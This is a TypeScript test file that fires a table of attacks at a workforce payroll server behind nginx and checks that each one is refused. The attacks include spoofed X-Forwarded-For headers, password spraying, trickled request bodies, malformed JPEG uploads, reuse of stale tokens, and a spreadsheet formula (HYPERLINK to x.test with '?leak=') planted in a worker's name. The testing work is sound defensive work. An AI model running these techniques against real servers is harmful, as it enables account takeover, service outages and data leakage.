import { mkdtempSync, rmSync } from 'node:fs';
import { request } from 'node:http';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';

import { consolePaths } from '@kelvora/contract';
import { parse } from 'csv-parse/sync';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { setPassword } from '../accounts/accountAccess';
import { createUser } from '../accounts/accountChanges';
import { loadConfig } from '../config';
import { workSessions } from '../db/schema';
import { addLedgerEntry } from '../ledger/addLedgerEntry';
import { exportPayroll } from '../payroll/payrollExport';
import { demoPhotoJpeg } from '../seed/demoPhoto';
import { type NginxProxy, startNginxProxy } from '../testing/nginxProxy';
import { photoUploadBody } from '../testing/photoUploadBody';
import { tableDigest } from '../testing/tableDigest';
import { createTestStore, type Fixture, HQ, PASSWORD, startFixture } from '../testing/testServer';
import { inPool } from './liveFixture';
import { startServerProcess, stopServerProcess } from './serverProcess';

// The server behind real nginx on this machine, trusting that proxy's address, as the README
// deploys it.
let f: Fixture;
let proxy: NginxProxy;
let direct: number;
let digest: () => Promise<Record<string, string>>;
beforeAll(async () => {
  f = await startFixture({
    env: {
      TRUST_PROXY: '127.0.0.1',
      LOGIN_ATTEMPTS_PER_MINUTE: '3',
      LOGIN_ATTEMPTS_PER_ADDRESS_PER_MINUTE: '10',
      REQUEST_TIMEOUT_SECONDS: '2',
    },
  });
  await f.app.listen({ port: 0, host: '127.0.0.1' });
  direct = (f.app.server.address() as { port: number }).port;
  proxy = await startNginxProxy(`127.0.0.1:${direct}`);
  digest = await tableDigest(f.database.db);
});
afterAll(async () => {
  await proxy?.stop();
  await f?.close();
});

/**
 * One request through nginx (or `straight` to the server's port) from the loopback address `from`
 * (each address is a client).
 */
function send(
  from: string,
  method: string,
  path: string,
  options: { headers?: Record<string, string>; body?: Buffer | string; straight?: boolean } = {},
) {
  return new Promise<string>((resolve, reject) => {
    const sent = request(
      `${options.straight ? `http://127.0.0.1:${direct}` : proxy.origin}${path}`,
      { method, localAddress: from, headers: options.headers, agent: false },
      (reply) => {
        let text = '';
        reply.on('data', (chunk: Buffer) => (text += chunk.toString()));
        reply.on('end', () => {
          const message = (() => {
            try {
              return (JSON.parse(text) as { message?: string }).message ?? '';
            } catch {
              return '';
            }
          })();
          resolve(`${reply.statusCode} ${message}`.trim());
        });
      },
    );
    sent.on('error', reject);
    sent.end(options.body);
  });
}

const json = { 'content-type': 'application/json' };
const signIn = (from: string, username: string, password: string, extra = {}) =>
  send(from, 'POST', '/api/login', {
    headers: { ...json, ...extra },
    body: JSON.stringify({ username, password, device_id: `dev-${username}` }),
  });

const photoUpload = (token: string, photo: Buffer) => {
  const { body, contentType } = photoUploadBody(photo);
  return send('127.0.0.1', 'POST', '/api/user/avatar', {
    headers: { authorization: `Bearer ${token}`, 'content-type': contentType },
    body,
  });
};

/** The attack's outcome, and whether it left a row of any record changed. */
const unchanged = async (attack: () => Promise<string>) => {
  const before = await digest();
  const outcome = await attack();
  const after = await digest();
  const changed = Object.keys(after).filter((table) => after[table] !== before[table]);
  return changed.length === 0 ? outcome : `${outcome}, changed ${changed.join(' ')}`;
};

/** Resolves with what a promise gave, or `no reply` when it takes longer than `ms`. */
const within = (ms: number, reply: Promise<string>) =>
  Promise.race([
    reply,
    new Promise<string>((resolve) => setTimeout(() => resolve(`no reply within ${ms} ms`), ms)),
  ]);

/**
 * A photo upload straight to the server, its head and the start of its body sent and then
 * `stall`ed: nothing more, one byte every 200 ms, or the connection closed by the client. Resolves
 * with the status the server answered, or how the connection ended.
 */
const rawUpload = (token: string, stall: 'trickle' | 'give up after 500 ms') =>
  new Promise<string>((resolve) => {
    const { body, contentType } = photoUploadBody(demoPhotoJpeg());
    const socket = connect(direct, '127.0.0.1');
    let reply = '';
    socket.write(
      `POST /api/user/avatar HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer ${token}\r\n` +
        `Content-Type: ${contentType}\r\nContent-Length: ${body.length}\r\n\r\n`,
    );
    let sent = 200;
    socket.write(body.subarray(0, sent));
    const timer =
      stall === 'trickle'
        ? setInterval(() => sent < body.length && socket.write(body.subarray(sent, ++sent)), 200)
        : setTimeout(() => socket.destroy(), 500);
    socket.on('data', (chunk) => (reply += chunk.toString()));
    socket.on('error', () => undefined);
    socket.on('close', () => {
      clearInterval(timer);
      resolve(/^HTTP\/1\.1 (\d+)/.exec(reply)?.[1] ?? 'closed');
    });
  });

/**
 * Worker A's upload stalls and holds the one slot; B's waits behind it and B gives up; A is cut
 * off by the request time limit. Then uploads of other accounts, and B's next one, go through.
 */
const wedgedUploads = async () => {
  const stalled = rawUpload(f.tokens.worker, 'trickle');
  await new Promise((resolve) => setTimeout(resolve, 300));
  const abandoned = await rawUpload(f.tokens.manager, 'give up after 500 ms');
  const cut = await stalled;
  const after = await within(
    10000,
    Promise.all([
      photoUpload(f.tokens.idle, demoPhotoJpeg()),
      photoUpload(f.tokens.manager, demoPhotoJpeg()),
    ]).then((replies) => replies.join(' and ')),
  );
  return `A ${cut}, B ${abandoned}; then ${after}`;
};

/** A session of Ana's this morning, 08:00-09:00 in Madrid; the fixture's clock says 10:00. */
let morningSession = 0;
const recordMorningSession = async () => {
  const [row] = await f.database.db
    .insert(workSessions)
    .values({
      workerId: f.ids.worker,
      zoneId: f.zoneId,
      workDate: '2025-03-04',
      startTime: new Date('2025-03-04T07:00:00Z'),
      endTime: new Date('2025-03-04T08:00:00Z'),
      hourlyRate: '12.00',
      scanSource: 'qr',
      createdAt: new Date('2025-03-04T07:00:00Z'),
    })
    .returning();
  morningSession = row.id;
};

const correctMorning = (start: string, end: string) =>
  send('127.0.0.1', 'PATCH', `/api/manager/sessions/${morningSession}`, {
    headers: { ...json, authorization: `Bearer ${f.tokens.manager}` },
    body: JSON.stringify({ start_time: start, end_time: end, rest_minutes: 0 }),
  });

/** Ana shows a code at HQ and the manager scans it. */
const scanAna = async () => {
  const issued = await f.app.inject({
    method: 'POST',
    url: '/api/worker/qr',
    headers: f.bearer(f.tokens.worker),
    payload: { zone_id: f.zoneId, ...HQ },
  });
  const { qr_string: code } = issued.json<{ qr_string: string }>();
  return unchanged(() =>
    send('127.0.0.1', 'POST', '/api/manager/scan', {
      headers: { ...json, authorization: `Bearer ${f.tokens.manager}` },
      body: JSON.stringify({ qr: code }),
    }),
  );
};

/** An admin of the console, signed in from an address of its own (the limits count per address). */
const consoleAdmin = async (name: string, n: number) => {
  const user = await createUser(f.database.db, {
    username: name,
    password: PASSWORD,
    name,
    role: 'admin',
  });
  const login = () =>
    f.app.inject({
      method: 'POST',
      url: `/api${consolePaths.login}`,
      remoteAddress: `127.1.${n}.1`,
      payload: { username: name, password: PASSWORD },
    });
  const { token } = (await login()).json<{ token: string }>();
  return { id: user.id, token, login };
};

/**
 * Ten pairs of a company's two admins, each turning on the other at the same instant: five
 * suspend each other, five suspend the one that resets their password. Answers how many pairs
 * keep an admin who can still sign in with the password they know, and the refusals heard.
 */
const adminsTurningOnEachOther = async () => {
  const pairs = await Promise.all(
    Array.from({ length: 10 }, async (_, n) => [
      await consoleAdmin(`boss${n}a`, 2 * n),
      await consoleAdmin(`boss${n}b`, 2 * n + 1),
    ]),
  );
  const act = (token: string, path: string, body: object) =>
    send('127.0.0.1', 'POST', `/api${path}`, {
      headers: { ...json, authorization: `Bearer ${token}` },
      body: JSON.stringify(body),
    });
  const replies = await Promise.all(
    pairs.map(([a, b], n) =>
      Promise.all([
        act(a.token, consolePaths.accountSuspension(b.id), { suspended: true }),
        n < 5
          ? act(b.token, consolePaths.accountSuspension(a.id), { suspended: true })
          : act(b.token, consolePaths.accountPassword(a.id), { password: 'taken-over-1' }),
      ]),
    ),
  );
  const kept = await Promise.all(
    pairs.map(async (pair) => {
      const signIns = await Promise.all(pair.map((admin) => admin.login()));
      return signIns.some((reply) => reply.statusCode === 200);
    }),
  );
  const refusals = [...new Set(replies.flat().filter((reply) => reply !== '200'))];
  return `${kept.filter(Boolean).length} of 10 keep an admin; refused ${refusals.join(', ')}`;
};

const onPostgres = Boolean(process.env.KELVORA_TEST_POSTGRES);

/** A sign-in on a connection of its own, so that any of the server processes may take it. */
const signInOnNewConnection = (baseUrl: string, username: string) =>
  new Promise<number>((resolve, reject) => {
    const body = JSON.stringify({ username, password: 'Winter2025!', device_id: 'd' });
    const sent = request(
      `${baseUrl}/api/login`,
      { method: 'POST', agent: false, headers: json },
      (reply) => {
        reply.resume();
        reply.on('end', () => resolve(reply.statusCode ?? 0));
      },
    );
    sent.on('error', reject);
    sent.end(body);
  });

/**
 * A server of four processes on a database of its own, with the documented limit of sign-ins per
 * address, and 240 names tried from one address, 24 at a time: how many got past the limit.
 */
const sprayedOverProcesses = async () => {
  const store = createTestStore({ onDisk: true });
  const limit = loadConfig({}).loginAttemptsPerAddressPerMinute;
  try {
    await (await store.open()).close();
    const server = await startServerProcess({
      ...store.serverEnv,
      SERVER_PROCESSES: '4',
      LOGIN_ATTEMPTS_PER_ADDRESS_PER_MINUTE: String(limit),
    });
    try {
      const statuses: number[] = [];
      const names = Array.from({ length: 240 }, (_, n) => `sprayed${n}`);
      await inPool(names, 24, async (name) => {
        statuses.push(await signInOnNewConnection(server.baseUrl, name));
      });
      const through = statuses.filter((status) => status !== 429).length;
      return `${through} of ${names.length} let through, the documented limit being ${limit}`;
    } finally {
      await stopServerProcess(server);
    }
  } finally {
    await store.destroy();
  }
};

/** `photo` as its frame header claims it to be, its data unchanged. */
const claimingSize = (photo: Buffer, width: number, height: number) => {
  const copy = Buffer.from(photo);
  const frame = copy.indexOf(Buffer.from([0xff, 0xc0]));
  copy.writeUInt16BE(height, frame + 5);
  copy.writeUInt16BE(width, frame + 7);
  return copy;
};

const pixels640by480 = () =>
  sharp({ create: { width: 640, height: 480, channels: 3, background: '#a05030' } })
    .jpeg()
    .toBuffer();

/**
 * How a server process started with `TRUST_PROXY=value` fared: listening (with the warnings it
 * gave), or stopped, and whether its message named the setting and carried a stack trace.
 */
const startTrusting = async (value: string) => {
  const dataDir = mkdtempSync(path.join(tmpdir(), 'kelvora-trust-'));
  try {
    const server = await startServerProcess({ DATA_DIR: dataDir, TRUST_PROXY: value }).catch(
      (error: Error) => error.message,
    );
    if (typeof server === 'string') {
      const named = server.includes('TRUST_PROXY') ? 'naming TRUST_PROXY' : 'naming nothing';
      const stack = /\n\s+at /.test(server) ? 'with a stack trace' : 'no stack trace';
      return `${/exited \((\d+)\)/.exec(server)?.[0] ?? 'failed'} ${named}, ${stack}`;
    }
    await stopServerProcess(server);
    const warned = server.output().includes(`TRUST_PROXY=${value} is a hop count`);
    return warned ? 'listens, warning of the hop count' : 'listens';
  } finally {
    rmSync(dataDir, { recursive: true, force: true });
  }
};

/** Each value's outcome, the values of one outcome together. */
const startsTrusting = async (values: string[]) => {
  const outcomes = await Promise.all(values.map(startTrusting));
  return [...new Set(outcomes)].join(' | ');
};

const last = async (attempts: (() => Promise<string>)[]) => {
  let outcome = '';
  for (const attempt of attempts) outcome = await attempt();
  return outcome;
};

/**
 * A sign-in sent straight to the server one byte every 200 ms (nginx would hold it back until
 * the body is whole); what the server answered, and whether it cut the body off.
 */
const trickledSignIn = () =>
  new Promise<string>((resolve) => {
    const body = JSON.stringify({ username: 'ana', password: 'x'.repeat(60), device_id: 'd' });
    const socket = connect(direct, '127.0.0.1');
    let reply = '';
    let sent = 0;
    const timer = setInterval(() => sent < body.length && socket.write(body[sent++]), 200);
    socket.write(
      `POST /api/login HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n` +
        `Content-Length: ${body.length}\r\n\r\n`,
    );
    socket.on('data', (chunk) => (reply += chunk.toString()));
    socket.on('error', () => undefined);
    socket.on('close', () => {
      clearInterval(timer);
      const status = /^HTTP\/1\.1 (\d+)/.exec(reply)?.[1] ?? 'no reply';
      resolve(`${status} ${sent < body.length ? 'cut off mid-body' : 'after the whole body'}`);
    });
  });

const loggedOutToken = async () => {
  const signedIn = await f.app.inject({
    method: 'POST',
    url: '/api/login',
    remoteAddress: '127.0.0.9',
    payload: { username: 'marta', password: PASSWORD, device_id: 'dev-marta' },
  });
  const { token } = signedIn.json<{ token: string }>();
  await send('127.0.0.1', 'POST', '/api/logout', { headers: { authorization: `Bearer ${token}` } });
  return token;
};

const formulaName = '=HYPERLINK("http://x.test/?leak="&A1,"pay")';

// Each row is one attack and what must come of it; rows run in order on one server.
const attacks: {
  route: string;
  attack: string;
  run: () => Promise<string>;
  outcome: string;
  /** Several server processes need PostgreSQL: the embedded database belongs to one process. */
  postgresOnly?: boolean;
}[] = [
  {
    route: 'POST /login',
    attack: 'wrong passwords for one name, each with another made-up X-Forwarded-For',
    run: () =>
      last(
        Array.from(
          { length: 4 },
          (_, n) => () =>
            signIn('127.0.0.2', 'marta', 'wrong-password', {
              'x-forwarded-for': `203.0.113.${n + 1}`,
            }),
        ),
      ),
    outcome: '429 err_too_many_attempts',
  },
  {
    route: 'POST /login',
    attack: 'the same name from another real client meanwhile',
    run: () => signIn('127.0.0.3', 'marta', PASSWORD),
    outcome: '200',
  },
  {
    route: 'POST /login',
    attack: 'wrong passwords straight to the server past nginx, each with another X-Forwarded-For',
    run: () =>
      last(
        Array.from(
          { length: 4 },
          (_, n) => () =>
            send('127.0.0.5', 'POST', '/api/login', {
              straight: true,
              headers: { ...json, 'x-forwarded-for': `198.51.100.${n + 1}` },
              body: JSON.stringify({ username: 'marta', password: 'wrong', device_id: 'd' }),
            }),
        ),
      ),
    outcome: '429 err_too_many_attempts',
  },
  {
    route: 'start',
    attack: 'TRUST_PROXY covering every address',
    run: () => startsTrusting(['true', '0.0.0.0/0', '0.0.0.0/1,128.0.0.0/1', '::/0']),
    outcome: 'exited (1) naming TRUST_PROXY, no stack trace',
  },
  {
    route: 'start',
    attack: 'an unreadable TRUST_PROXY',
    run: () => startsTrusting(['10.0.0.0/abc', 'proxy.local', 'fe80::1%eth0']),
    outcome: 'exited (1) naming TRUST_PROXY, no stack trace',
  },
  {
    route: 'start',
    attack: 'TRUST_PROXY as a hop count',
    run: () => startsTrusting(['1']),
    outcome: 'listens, warning of the hop count',
  },
  {
    route: 'POST /login',
    attack: 'one password sprayed over many names from one address',
    run: () =>
      last(
        Array.from({ length: 11 }, (_, n) => () => signIn('127.0.0.4', `user${n}`, 'Winter2025!')),
      ),
    outcome: '429 err_too_many_attempts',
  },
  {
    route: 'POST /login',
    attack: 'one password sprayed over 240 names from one address, on four server processes',
    run: sprayedOverProcesses,
    outcome: `60 of 240 let through, the documented limit being 60`,
    postgresOnly: true,
  },
  {
    route: 'POST /login',
    attack: 'a body trickled byte by byte, straight to the server',
    run: trickledSignIn,
    outcome: '408 cut off mid-body',
  },
  {
    route: 'POST /user/avatar',
    attack: 'HTML between the JPEG start and end markers',
    run: () =>
      photoUpload(
        f.tokens.worker,
        Buffer.concat([
          Buffer.from([0xff, 0xd8, 0xff]),
          Buffer.from('<html><script>alert(1)</script></html>'),
          Buffer.from([0xff, 0xd9]),
        ]),
      ),
    outcome: '415 err_avatar_failed',
  },
  {
    route: 'POST /user/avatar',
    attack: 'a JPEG whose header claims 65500 by 65500 pixels',
    run: () => {
      const photo = demoPhotoJpeg();
      const frame = photo.indexOf(Buffer.from([0xff, 0xc0]));
      photo.writeUInt16BE(65500, frame + 5);
      photo.writeUInt16BE(65500, frame + 7);
      return photoUpload(f.tokens.worker, photo);
    },
    outcome: '415 err_avatar_failed',
  },
  {
    route: 'POST /user/avatar',
    attack: 'a JPEG of 640 by 480 whose header claims 30000 by 2600',
    run: async () =>
      unchanged(async () =>
        photoUpload(f.tokens.worker, claimingSize(await pixels640by480(), 30000, 2600)),
      ),
    outcome: '415 err_avatar_failed',
  },
  {
    route: 'POST /user/avatar',
    attack: 'an upload stalled in the one slot, one given up while it waits behind it',
    run: wedgedUploads,
    outcome: 'A 408, B closed; then 200 and 200',
  },
  {
    route: 'PATCH /manager/sessions/ID',
    attack: "the morning's session corrected at 10:00 to 00:05-23:55, ahead of the day",
    run: async () => {
      await recordMorningSession();
      return unchanged(() => correctMorning('2025-03-04T00:05:00', '2025-03-04T23:55:00'));
    },
    outcome: '400 invalid_time',
  },
  {
    route: 'POST /manager/scan',
    attack: "the worker's code scanned inside her session, which the manager closed a minute ahead",
    run: async () => {
      const corrected = await correctMorning('2025-03-04T00:05:00', '2025-03-04T10:01:00');
      return `${corrected}, then ${await scanAna()}`;
    },
    outcome: '200, then 409 err_session_overlap',
  },
  {
    route: 'POST /admin/accounts/ID/suspension',
    attack: "two admins turning on each other at the same instant, ten companies' worth",
    run: adminsTurningOnEachOther,
    outcome: '10 of 10 keep an admin; refused 401 err_unauthorized',
  },
  {
    route: 'GET /zones/current',
    attack: 'a token signed out with POST /logout',
    run: async () =>
      send('127.0.0.1', 'GET', '/api/zones/current', {
        headers: { authorization: `Bearer ${await loggedOutToken()}` },
      }),
    outcome: '401 err_unauthorized',
  },
  {
    route: 'GET /zones/current',
    attack: 'a token from before a password change',
    run: async () => {
      await setPassword(f.database.db, 'ana', 'a-new-password-2');
      return send('127.0.0.1', 'GET', '/api/zones/current', {
        headers: { authorization: `Bearer ${f.tokens.worker}` },
      });
    },
    outcome: '401 err_unauthorized',
  },
  {
    route: 'payroll:export',
    attack: 'a worker named as a spreadsheet formula',
    run: async () => {
      const db = f.database.db;
      await createUser(db, {
        username: 'mallory',
        password: PASSWORD,
        name: formulaName,
        role: 'worker',
      });
      await addLedgerEntry(db, {
        username: 'mallory',
        type: 'payment',
        amount: 1,
        note: '@SUM(1)',
        at: new Date('2025-03-04T10:00:00Z'),
        timeZone: f.config.timeZone,
      });
      const { ledger } = await exportPayroll(db, '2025-03', f.config.timeZone);
      const [row] = parse(ledger, { columns: true }) as Record<string, string>[];
      return `cells ${row.worker_name} ${row.note}`;
    },
    outcome: `cells '${formulaName} '@SUM(1)`,
  },
];

describe('attacks, behind nginx', () => {
  for (const { route, attack, run, outcome, postgresOnly } of attacks) {
    it.skipIf(postgresOnly && !onPostgres)(`${route}: ${attack} → ${outcome}`, async () => {
      expect(await run()).toBe(outcome);
    });
  }
});
